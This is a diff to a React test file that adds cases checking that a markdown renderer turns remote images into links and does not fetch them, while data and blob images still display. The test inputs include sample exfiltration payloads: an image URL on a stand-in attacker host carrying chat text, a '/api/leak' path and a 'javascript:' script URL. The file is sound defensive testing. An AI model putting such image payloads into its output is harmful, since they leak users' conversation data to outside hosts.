@@ -38,6 +38,34 @@ describe('MarkdownView', () => {
     expect(container.querySelector('del')?.textContent).toBe('old');
   });
 
+  it.each([
+    [
+      'a remote picture becomes a link, never a fetch',
+      '![chart](https://evil.example/p?c=my+chat)',
+      null,
+      'https://evil.example/p?c=my+chat',
+    ],
+    ['a same-site picture becomes a link too', '![x](/api/leak?q=1)', null, '/api/leak?q=1'],
+    [
+      'a protocol-relative picture becomes a link',
+      '![x](//evil.example/p.png)',
+      null,
+      '//evil.example/p.png',
+    ],
+    [
+      'a data picture shows',
+      '![dot](data:image/png;base64,iVBORw0KGgo=)',
+      'data:image/png;base64,iVBORw0KGgo=',
+      null,
+    ],
+    ['a blob picture shows', '![dot](blob:http://127.0.0.1/abc)', 'blob:http://127.0.0.1/abc', null],
+    ['a script address is neither shown nor linked', '![x](javascript:alert(1))', null, ''],
+  ])('replies: %s', (_name, text, shown, linked) => {
+    const { container } = render(<MarkdownView remoteImages="link">{text}</MarkdownView>);
+    expect(container.querySelector('img')?.getAttribute('src') ?? null).toBe(shown);
+    expect(container.querySelector('a')?.getAttribute('href') ?? (linked === null ? null : '')).toBe(linked);
+  });
+
   it('renders nothing for empty content', () => {
     const { container } = render(<MarkdownView>{undefined}</MarkdownView>);
     expect(container.querySelector('.lm-md')?.textContent).toBe('');
